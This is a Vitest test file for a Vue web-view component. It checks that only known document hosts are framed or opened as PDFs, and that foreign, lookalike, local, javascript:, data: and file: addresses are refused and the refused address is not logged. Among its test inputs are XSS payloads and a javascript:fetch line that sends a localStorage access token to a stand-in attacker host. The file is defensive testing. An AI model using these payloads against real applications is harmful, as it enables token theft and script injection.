import { beforeEach, describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { config } from '@/config'
import { clearLog, logLines } from '@/platform/log'
import { pdfViewerAddress } from '@/platform/pdf'
import PdfViewer from '@/components/pdf-viewer/pdf-viewer.vue'
import WebView from './web-view.vue'

function mountWebView(src: string) {
  // the viewer itself has its own tests; here it only matters which address it is given
  return mount(WebView, { props: { src }, global: { stubs: { PdfViewer: true } } })
}

type Shown = { frame: string } | { pdf: string } | 'refused' | 'nothing'

function shown(wrapper: ReturnType<typeof mountWebView>): Shown {
  const frame = wrapper.find('iframe')
  const pdf = wrapper.findComponent(PdfViewer)
  const refused = wrapper.find('[data-testid="web-view-refused"]')
  if (frame.exists()) return { frame: frame.attributes('src') ?? '' }
  if (pdf.exists()) return { pdf: pdf.props('url') as string }
  if (refused.exists()) return 'refused'
  return 'nothing'
}

// a host of the settings (the disclaimer's), and one the app does not know
const CONTRACT = 'https://files.lanhe.demo/c/1.pdf?Signature=a%2Bb'
const FOREIGN_PDF = 'https://obs.example.com/c/1.pdf?Signature=a%2Bb'

describe('web-view', () => {
  beforeEach(() => clearLog())

  it.each<[string, Shown]>([
    ['', 'nothing'],
    ['https://files.lanhe.demo/esign/notice.html', { frame: 'https://files.lanhe.demo/esign/notice.html' }],
    [pdfViewerAddress(CONTRACT), { pdf: CONTRACT }],
    [`/${pdfViewerAddress(CONTRACT)}`, { pdf: CONTRACT }],
    [CONTRACT, { pdf: CONTRACT }],
    ['https://files.lanhe.demo/esign/disclaimer.PDF', { pdf: 'https://files.lanhe.demo/esign/disclaimer.PDF' }],
    // what a link or an answer may name, but the app does not know
    ['https://www.example.com/notice', 'refused'],
    ['https://evil.example/login', 'refused'],
    ['https://files.lanhe.demo.evil.example/login', 'refused'],
    [FOREIGN_PDF, 'refused'],
    [pdfViewerAddress(FOREIGN_PDF), 'refused'],
    [pdfViewerAddress('https://evil.example/login'), 'refused'],
    [pdfViewerAddress('javascript:alert(1)'), 'refused'],
    ['http://127.0.0.1:4300/page.html', 'refused'],
    ['http://www.example.com/notice', 'refused'],
    ['http://files.lanhe.demo/a.pdf', 'refused'],
    ['javascript:alert(document.cookie)', 'refused'],
    [' JavaScript:alert(1)', 'refused'],
    ['data:text/html,<script>alert(1)</script>', 'refused'],
    ['file:///etc/hosts', 'refused'],
    ['static/page.html', 'refused'],
  ])('should show %j as %j', (src, expected) => {
    expect(shown(mountWebView(src))).toEqual(expected)
  })

  it('should frame a known page in a sandbox that keeps it from navigating the app', () => {
    const frame = mountWebView('https://files.lanhe.demo/esign/notice.html').find('iframe')
    const sandbox = (frame.attributes('sandbox') ?? '').split(' ')
    expect(sandbox).toEqual(expect.arrayContaining(['allow-scripts', 'allow-same-origin']))
    expect(sandbox.filter((s) => s.startsWith('allow-top-navigation'))).toEqual([])
    expect(frame.attributes('referrerpolicy')).toBe('no-referrer')
  })

  it("should frame a page of the app's own origin as a foreign one, where its host is a document host", () => {
    const hosts = config().documentHosts
    hosts.push(window.location.host)
    try {
      const frame = mountWebView(`${window.location.origin}/other.html`).find('iframe')
      expect(frame.exists()).toBe(true)
      expect(frame.attributes('sandbox')).not.toContain('allow-same-origin')
    } finally {
      hosts.pop()
    }
  })

  it('should log the scheme of a refused address but not the address', () => {
    mountWebView('javascript:fetch("https://evil.example/?t="+localStorage.accesstoken)')
    const lines = logLines().join('\n')
    expect(lines).toContain('javascript:')
    expect(lines).not.toContain('evil.example')
  })

  it('should change what it shows when the address changes', async () => {
    const wrapper = mountWebView('https://www.example.com/a')
    expect(shown(wrapper)).toBe('refused')
    await wrapper.setProps({ src: CONTRACT })
    expect(shown(wrapper)).toEqual({ pdf: CONTRACT })
    await wrapper.setProps({ src: '' })
    expect(shown(wrapper)).toBe('nothing')
  })
})
